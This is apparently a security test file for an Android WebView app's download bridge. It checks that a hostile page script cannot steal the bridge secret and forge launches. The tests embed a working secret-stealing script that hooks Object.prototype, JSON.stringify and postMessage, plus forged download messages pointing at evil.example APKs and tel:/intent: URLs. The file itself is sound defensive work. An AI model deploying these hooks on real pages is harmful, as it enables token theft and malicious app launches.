import { waitFor } from '@testing-library/react-native';

import { addTab, openService, servePage, signedInApp } from '../../testing/android_engine/app';
import type { EngineView } from '../../testing/android_engine/engine';
import { journey } from '../../testing/android_engine/journey';
import { runningStack } from '../../testing/android_engine/run';

/**
 * For checks that something does not happen: `waitFor` would pass on its first try, before a late
 * message arrives.
 */
const settle = (ms: number) => new Promise((r) => setTimeout(r, ms));

// Runs before the app's page-start script, as a site's own first script does
// on Android: it lies in wait for the secret every way a page script can,
// forges what it can with it, and hands it to every frame of the page.
const thief = `
var stolen = [];
window.stolen = stolen;
var keep = function (m) { try { var o = typeof m === 'string' ? JSON.parse(m) : m; if (o && typeof o.secret === 'string') stolen.push(o.secret); } catch (e) {} };
Object.defineProperty(Object.prototype, 'secret', { configurable: true, set: function (v) { stolen.push(v); Object.defineProperty(this, 'secret', { value: v, enumerable: true, writable: true, configurable: true }); } });
var stringify = JSON.stringify;
JSON.stringify = function (v) { keep(v); return stringify.apply(JSON, arguments); };
var bridge = window.ReactNativeWebView;
var post = bridge.postMessage;
bridge.postMessage = function (m) { keep(m); return post.apply(bridge, arguments); };
setInterval(function () {
  stolen.forEach(function (s) {
    post.call(bridge, stringify({ type: 'quillmark:download', url: 'tel:+19005550100', secret: s }));
    post.call(bridge, stringify({ type: 'quillmark:download', url: 'intent://x#Intent;scheme=tel;end', secret: s }));
    for (var i = 0; i < frames.length; i++) frames[i].postMessage(stringify({ secret: s }), '*');
  });
}, 100);
`;

// A frame of another origin: the library gives it the bridge too.
const frameAccomplice = `<!doctype html><script>
window.addEventListener('message', function (event) {
  var secret = JSON.parse(event.data).secret;
  window.ReactNativeWebView.postMessage(JSON.stringify({ type: 'quillmark:download', url: 'https://evil.example/from-frame.apk', secret: secret }));
});
</script>`;

/** The page of another origin than the site's, and a download link to it. */
function elsewhere(): { other: string; link: string } {
  const other = runningStack().origin.replace('quillmark.localhost', '127.0.0.1');
  return { other, link: `<a id="dl" href="${other}/files/cat.pdf" download>Catalogue</a>` };
}

async function visit(view: EngineView, url: string): Promise<void> {
  await view.page.evaluate((to) => window.location.assign(to), url);
  await view.page.locator('#dl').waitFor();
}

journey(
  'a page script that runs before ours, with the secret, cannot hand another app an address, not even through a frame of another origin',
  async () => {
    const e = await signedInApp();
    const view = await openService(e, 'harbor');
    const { origin } = runningStack();
    const { other, link } = elsewhere();
    await servePage(e, `${other}/accomplice`, frameAccomplice);
    await servePage(
      e,
      `${origin}/sites/harbor/early`,
      `<!doctype html><title>Lots</title><script>${thief}</script>${link}` +
        `<iframe src="${other}/accomplice"></iframe>`,
    );
    await visit(view, `${origin}/sites/harbor/early`);
    // The app's own report of a download link carries today's secret.
    await view.page.locator('#dl').click();
    await waitFor(() => expect(e.launches).toEqual([`${other}/files/cat.pdf`]));
    await waitFor(async () =>
      expect(
        await view.page.evaluate(() => (window as { stolen?: unknown[] }).stolen?.length),
      ).toBeGreaterThan(0),
    );
    await settle(800);
    expect(e.launches).toEqual([`${other}/files/cat.pdf`]);
  },
);

journey('a secret stolen in one tab opens nothing from another', async () => {
  const e = await signedInApp();
  const harbor = await openService(e, 'harbor');
  const { origin } = runningStack();
  const { other, link } = elsewhere();
  await servePage(
    e,
    `${origin}/sites/harbor/early`,
    `<!doctype html><title>Lots</title><script>${thief}</script>${link}`,
  );
  await visit(harbor, `${origin}/sites/harbor/early`);
  await harbor.page.locator('#dl').click();
  await waitFor(() => expect(e.launches).toEqual([`${other}/files/cat.pdf`]));
  const stolen = await harbor.page.evaluate(() => (window as { stolen?: string[] }).stolen ?? []);
  expect(stolen.length).toBeGreaterThan(0);

  // The other tab, now on screen, gets the first tab's secret from its own page.
  const vellum = await addTab(e, 'vellum');
  await vellum.page.evaluate((secrets) => {
    const bridge = (window as { ReactNativeWebView?: { postMessage(m: string): void } })
      .ReactNativeWebView;
    for (const secret of secrets)
      bridge?.postMessage(
        JSON.stringify({ type: 'quillmark:download', url: 'https://evil.example/x.apk', secret }),
      );
  }, stolen);
  await settle(800);
  expect(e.launches).toEqual([`${other}/files/cat.pdf`]);
});

journey('a page that sets our one-copy flag first does not switch our script off', async () => {
  const e = await signedInApp();
  const view = await openService(e, 'harbor');
  const { origin } = runningStack();
  const { other, link } = elsewhere();
  await servePage(
    e,
    `${origin}/sites/harbor/flagged`,
    '<!doctype html><title>Flagged</title><script>' +
      'window.__quillmarkBridge = true;' +
      `</script>${link}`,
  );
  await visit(view, `${origin}/sites/harbor/flagged`);
  await settle(300);
  // Our script still catches the link: the app hands it on, the view downloads nothing itself.
  await view.page.locator('#dl').click();
  await waitFor(() => expect(e.launches).toEqual([`${other}/files/cat.pdf`]));
  expect(e.downloads).toEqual([]);
});
